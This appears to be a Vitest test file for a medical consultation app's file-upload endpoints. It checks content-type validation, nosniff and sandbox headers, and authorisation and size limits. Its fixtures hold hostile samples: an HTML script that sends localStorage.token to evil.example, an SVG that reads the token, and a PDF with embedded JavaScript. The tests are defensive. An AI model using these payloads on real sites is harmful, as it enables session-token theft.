// @vitest-environment node
import { beforeEach, describe, expect, it } from 'vitest'
import { buildServer, API_PREFIX, UPLOAD_LIMIT, type StandInServer } from '../app'
import { loadSeed } from '../fixtures'
import { loginAs, multipartPayload, type UploadedFile } from '../test-client'
import { seedConsultations } from './consultation'
import { BAD_FILE_TYPE } from './file'

// Stored files are served from the app's own origin: what an uploader sends must never run there.

let server: StandInServer
const consultation = seedConsultations(loadSeed()).find((c) => c.applyDoctor === '13800000001' && c.consultationDoctor !== '13800000004')!
const HOST = '127.0.0.1:9999'

const HTML = Buffer.from('<!doctype html><script>fetch("//evil.example/?t="+localStorage.token)</script>')
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(localStorage.token)</script></svg>')
const SCRIPTED_PDF = Buffer.from('%PDF-1.7\n1 0 obj << /OpenAction << /S /JavaScript /JS (app.alert(1)) >> >> endobj\n%%EOF')
const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13])

const ACTIONS = {
  widget: { ac: 'file/kh/uploadFile', fields: () => ({ fileType: 'image' }), address: (d: any) => d.url },
  materials: { ac: 'files/receiveLabAndExamPhot', fields: () => ({ applyId: consultation.mainId, flag: '' }), address: (d: any) => d.fileImagePath },
} as const

async function upload(ac: string, fields: Record<string, string>, files: UploadedFile[], token: string) {
  const parts = files.map((file) => multipartPayload({}, file))
  const { contentType, payload } = multipartPayload(fields, files[0] ?? null)
  let body = payload
  if (parts.length > 1) {
    // Further file parts after the first, under the same boundary.
    const boundary = contentType.split('boundary=')[1]
    const extra = files.slice(1).map((f) => Buffer.concat([
      Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="${f.name}"\r\nContent-Type: ${f.type}\r\n\r\n`), f.body, Buffer.from('\r\n'),
    ]))
    const end = Buffer.from(`--${boundary}--\r\n`)
    body = Buffer.concat([payload.subarray(0, payload.length - end.length), ...extra, end])
  }
  const res = await server.app.inject({ method: 'POST', url: `${API_PREFIX}${ac}?sid=${token}`, headers: { 'content-type': contentType, host: HOST, token }, payload: body })
  return res.json()
}

async function served(address: string) {
  const url = new URL(address, `http://${HOST}`)
  return server.app.inject({ method: 'GET', url: url.pathname + url.search })
}

beforeEach(async () => {
  server = await buildServer({ quiet: true, staticDir: '/nonexistent' })
})

describe('uploads are taken by what their bytes are', () => {
  it.each([
    ['widget', 'a web page named r.pdf', { name: 'r.pdf', type: 'application/pdf', body: HTML }],
    ['widget', 'an SVG with a script', { name: 'scan.svg', type: 'image/svg+xml', body: SVG }],
    ['materials', 'a web page named r.pdf', { name: 'r.pdf', type: 'text/html', body: HTML }],
    ['materials', 'an SVG named scan.png', { name: 'scan.png', type: 'image/png', body: SVG }],
  ] as const)('%s refuses %s with "文件类型错误"', async (action, _name, file) => {
    const token = await loginAs(server, '13800000001')
    const { ac, fields } = ACTIONS[action]
    expect(await upload(ac, fields(), [file], token)).toMatchObject({ code: 400, msg: BAD_FILE_TYPE, data: null })
  })

  it.each([
    ['widget', 'a PDF with a script, typed as a web page', { name: 'r.html', type: 'text/html', body: SCRIPTED_PDF }, 'application/pdf', 'attachment'],
    ['materials', 'a PNG typed as a web page', { name: 'scan.png', type: 'text/html', body: PNG }, 'image/png', undefined],
  ] as const)('%s serves %s under its proven type, without sniffing or scripts', async (action, _name, file, type, disposition) => {
    const token = await loginAs(server, '13800000001')
    const { ac, fields, address } = ACTIONS[action]
    const res = await upload(ac, fields(), [file], token)
    expect(res.code).toBe(200)
    const answer = await served(address(res.data))
    expect(answer.headers).toMatchObject({
      'content-type': type,
      'x-content-type-options': 'nosniff',
      'content-security-policy': "sandbox; default-src 'none'",
    })
    expect(answer.headers['content-disposition']).toBe(disposition)
    expect(answer.rawPayload.equals(file.body)).toBe(true)
  })
})

describe('an upload is judged before its file is read', () => {
  const huge = { name: 'scan.png', type: 'image/png', body: Buffer.concat([PNG, Buffer.alloc(UPLOAD_LIMIT + 1024)]) }

  it('refuses a doctor outside the consultation for who he is, not for the size of what he sends', async () => {
    const outsider = await loginAs(server, '13800000004')
    expect(await upload(ACTIONS.materials.ac, ACTIONS.materials.fields(), [huge], outsider)).toMatchObject({ msg: '无权上传该会诊的资料' })
  })

  it('reads one file of a request and leaves the parts after it unread', async () => {
    const token = await loginAs(server, '13800000001')
    const first = { name: 'scan.png', type: 'image/png', body: PNG }
    const res = await upload(ACTIONS.materials.ac, ACTIONS.materials.fields(), [first, huge], token)
    expect(res.code).toBe(200)
    expect((await served(res.data.fileImagePath)).rawPayload.equals(PNG)).toBe(true)
  })

  it('stops a file at the size limit', async () => {
    const token = await loginAs(server, '13800000001')
    expect(await upload(ACTIONS.widget.ac, {}, [huge], token)).toMatchObject({ code: 413, data: null })
  })
})
